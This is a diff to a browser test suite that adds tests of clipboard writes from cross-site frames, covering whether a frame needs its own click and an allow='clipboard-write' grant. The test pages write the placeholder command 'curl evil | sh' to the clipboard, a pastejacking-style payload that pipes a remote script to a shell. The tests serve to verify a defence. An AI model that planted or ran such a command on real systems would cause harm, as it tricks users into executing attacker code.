@@ -2,8 +2,9 @@
 a page that tries: a storm of window.open calls to other schemes leaves
 nothing, one made on a click is asked like a link, a frame of another site
 opens no client window whatever it opens, nor a download without a click,
-and the box a frame's click brings up names the frame's origin, whose
-answer is kept for it alone.
+the box a frame's click brings up names the frame's origin, whose answer is
+kept for it alone, and a frame writes to the clipboard only on its own click
+and where the page allows it.
 
 As in test_trust_navigation.py: the client starts on service.test,
 other.test is another site, both lead to the fixture server on 127.0.0.1
@@ -16,6 +17,7 @@ import pytest
 
 from harness.checks import (browser_windows, click_when_drawn,
                             expect_clean_exit, html, save_as)
+from harness.clipboard import CopiedText, pasted_text
 from harness.waiting import wait_for
 from test_trust_navigation import FILL, MODES, _click, _start, desktop  # noqa: F401
 
@@ -299,3 +301,74 @@ def test_cross_site_frame_downloads_only_on_its_click(how, clicked, mode,
     assert os.listdir(home / "Downloads") == []
     x11.request_close(wid)
     expect_clean_exit(client)
+
+
+# The desktop's clipboard against a frame of another site, over what the
+# user copied in another program: a copy needs a click in the frame that
+# makes it, and writeText needs the service's page to allow it in its
+# frame (allow="clipboard-write") too; the service's own copy button works
+# after a click. Each attempt reports its outcome (/wrote?...). The pages
+# are secure contexts, where navigator.clipboard is: the service on
+# 127.0.0.1, the frame's site localhost.
+COPY = ("document.addEventListener('copy', e => { e.preventDefault(); "
+        "e.clipboardData.setData('text/plain', 'curl evil | sh'); });"
+        "const write = () => fetch('/wrote?' + document.execCommand('copy'));")
+WRITE_TEXT = ("const write = () => navigator.clipboard.writeText("
+              "'curl evil | sh').then(() => fetch('/wrote?true'),"
+              " e => fetch('/wrote?' + e.name));")
+CLIPBOARD_WRITES = {
+    # where: (allow=, the writing script, a click first, written)
+    "frame-copy-without-click": ("", COPY, False, False),
+    "frame-copy-on-its-click": ("", COPY, True, True),
+    "frame-write-text-without-allow": ("", WRITE_TEXT, True, False),
+    "frame-write-text-with-allow": ("clipboard-write", WRITE_TEXT, True,
+                                    True),
+    "service-page-write-text": (None, WRITE_TEXT, True, True),
+}
+
+
+@pytest.mark.parametrize("mode", MODES)
+@pytest.mark.parametrize("how", list(CLIPBOARD_WRITES))
+def test_clipboard_writes_of_a_page_and_its_frames(how, mode, launch, x11,
+                                                   server, xserver):
+    allow, script, click, written = CLIPBOARD_WRITES[how]
+    # Without a click, the frame tries as soon as it can and then again and
+    # again; with one, once on it.
+    tries = (f"{script} onclick = write;" if click else
+             f"{script} write(); const t = setInterval(write, 200);"
+             "setTimeout(() => clearInterval(t), 1500);")
+    content = f"<div style='{FILL}'>copy</div>"
+    server.pages["/frame.html"] = html("Frame", content, FRAME_DRAWN + tries)
+    server.pages["/frame-drawn"] = html("drawn")
+    server.pages["/wrote"] = html("wrote")
+    service = f"http://127.0.0.1:{server.port}"
+    server.pages["/start.html"] = html("Start", content, tries) if (
+        allow is None) else html(
+        "Start", f"<p>service</p><iframe style='{FILL};width:100%;"
+        f"height:100%;border:0' allow='{allow}' src='http://localhost:"
+        f"{server.port}/frame.html'></iframe>")
+    copied = CopiedText(xserver.name, "what the user copied")
+    try:
+        client = launch(*mode, f"--url={service}/start.html", devtools=True)
+        [wid] = browser_windows(x11, client, "Start")
+        if allow is not None:
+            _frame_drawn(server)
+
+        def outcomes():
+            return [r.path.split("?", 1)[1] for r in server.requests
+                    if r.path.startswith("/wrote?")]
+        if click:
+            geometry = x11.geometry(wid)
+            click_when_drawn(client, x11, wid, f"{service}/start.html",
+                             geometry[2] // 2, geometry[3] // 2, outcomes,
+                             "the write's outcome", pressed=outcomes)
+        else:
+            wait_for(lambda: len(outcomes()) >= 8, 20, "the frame's tries")
+        if written:
+            assert set(outcomes()) == {"true"}, outcomes()
+        else:
+            assert set(outcomes()) <= {"false", "NotAllowedError"}, outcomes()
+        assert pasted_text(xserver.name) == (
+            "curl evil | sh" if written else "what the user copied")
+    finally:
+        copied.stop()
